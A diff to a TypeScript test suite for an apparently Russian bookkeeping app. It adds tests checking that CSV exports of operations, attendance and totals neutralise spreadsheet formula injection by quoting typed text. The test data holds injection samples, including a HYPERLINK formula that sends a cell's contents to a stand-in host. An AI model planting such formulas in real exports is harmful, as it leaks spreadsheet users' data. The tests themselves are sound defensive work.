@@ -66,6 +66,28 @@ const marks = [
   { ...mark('e-9', '2025-03-05', '2025-03-05T08:00:00.000Z', 0.75), employeeName: 'Пётр' },
 ];
 
+// What people type may begin like a formula; none of it may reach a spreadsheet as one.
+const TYPED: [typed: string, cell: string][] = [
+  ['=HYPERLINK("http://example.invalid/?"&A1;"чек")', `'=HYPERLINK("http://example.invalid/?"&A1;"чек")`],
+  ['+7 900 123-45-67', "'+7 900 123-45-67"],
+  ['-5 на сдачу', "'-5 на сдачу"],
+  ['@SUM(A1:A9)', "'@SUM(A1:A9)"],
+  ['\tтабуляция', "'\tтабуляция"],
+  ['\rвозврат каретки', "'\rвозврат каретки"],
+  ['-1', "'-1"],
+  ['  =с пробелом впереди', '  =с пробелом впереди'],
+  ["'уже с кавычкой", "'уже с кавычкой"],
+  ['Клей = 2 банки', 'Клей = 2 банки'],
+];
+const JULY = '2025-07';
+const july = TYPED.map(([typed], i) =>
+  operation(`july-${i}`, { amount: 10 + i, category: typed, note: typed, author: typed, date: '2025-07-02' }),
+);
+const julyMarks = TYPED.map(([typed], i) => ({
+  ...mark(`e-${20 + i}`, '2025-07-03', '2025-07-03T08:00:00.000Z', 1),
+  employeeName: typed,
+}));
+
 type Pack = { dir: string; zipFile: string; response: Response; bytes: Buffer };
 
 function csv(file: string): string[][] {
@@ -83,6 +105,7 @@ for (const variant of variants()) {
     let accountant: string;
     let employee: string;
     let stored: Operation[];
+    let everyOperation: Operation[];
     const dirs: string[] = [];
 
     before(async () => {
@@ -108,8 +131,12 @@ for (const variant of variants()) {
         await call(server.url, 'POST', '/api/photos', { body: { id, mime: 'image/jpeg', base64: big.toString('base64') }, token: owner });
         june.push(operation(`june-${i}`, { date: '2025-06-02', receiptUri: `server:${id}` }));
       }
-      const answer = await sync(server.url, owner, { operations: [...operations, ...june], attendance: marks });
-      stored = (answer.data.operations as unknown as Operation[]).filter((op) => !op.id.startsWith('june-'));
+      const answer = await sync(server.url, owner, {
+        operations: [...operations, ...june, ...july],
+        attendance: [...marks, ...julyMarks],
+      });
+      everyOperation = answer.data.operations as unknown as Operation[];
+      stored = everyOperation.filter((op) => !/^(june|july)-/.test(op.id));
     });
     after(async () => {
       await server.close();
@@ -246,6 +273,38 @@ for (const variant of variants()) {
         ['Фома', 'Итого', '1,5', '3150,00'],
         ['Все сотрудники', 'Итого', '2,25', '4725,00'],
       ]);
+    });
+
+    test('a typed text that would open as a formula is text in every table; amounts stay numbers, negative ones too', async () => {
+      const pack = await download(JULY);
+      const expected = new Map(TYPED);
+      const operationRows = csv(path.join(pack.dir, 'операции.csv')).slice(1);
+      assert.equal(operationRows.length, TYPED.length);
+      for (const row of operationRows) {
+        const typed = TYPED.find(([, cell]) => cell === row[4])?.[0];
+        assert.ok(typed !== undefined, `category cell ${JSON.stringify(row[4])}`);
+        assert.deepEqual([row[5], row[6]], [expected.get(typed), expected.get(typed)]);
+        assert.match(row[3], /^\d+,00$/);
+      }
+      const attendanceRows = csv(path.join(pack.dir, 'явка.csv')).slice(1, -1);
+      assert.deepEqual(new Set(attendanceRows.map((row) => row[0])), new Set(TYPED.map(([, cell]) => cell)));
+      for (const row of attendanceRows) assert.deepEqual(row.slice(2), ['1', '2100,00']);
+
+      // The cash account is below zero in July: its balances are bare numbers a spreadsheet sums.
+      const totals = fs.readFileSync(path.join(pack.dir, 'итоги.csv'), 'utf8');
+      const cash = totals.split('\r\n').find((line) => line.startsWith('Наличные;'));
+      assert.match(cash ?? '', /^Наличные;-\d+,\d{2};0,00;\d+,00;0,00;0,00;-\d+,\d{2}$/);
+      const all = { cashlessOpening: 242444.24, cashOpening: 0, operations: everyOperation } as AppData;
+      assert.equal(rouble(csv(path.join(pack.dir, 'итоги.csv'))[2][6]), Math.round(accountBalance(all, 'cash') * 100) / 100);
+      // Only typed texts get the quote: no number and no fixed word of the pack starts with one.
+      for (const file of ['операции.csv', 'явка.csv', 'итоги.csv']) {
+        const cells = csv(path.join(pack.dir, file)).flat();
+        const quoted = cells.filter((cell) => cell.startsWith("'"));
+        assert.ok(
+          quoted.every((cell) => TYPED.some(([, expectedCell]) => expectedCell === cell)),
+          file,
+        );
+      }
     });
 
     test('a month without records gives the headers, the balances and no receipts', async () => {
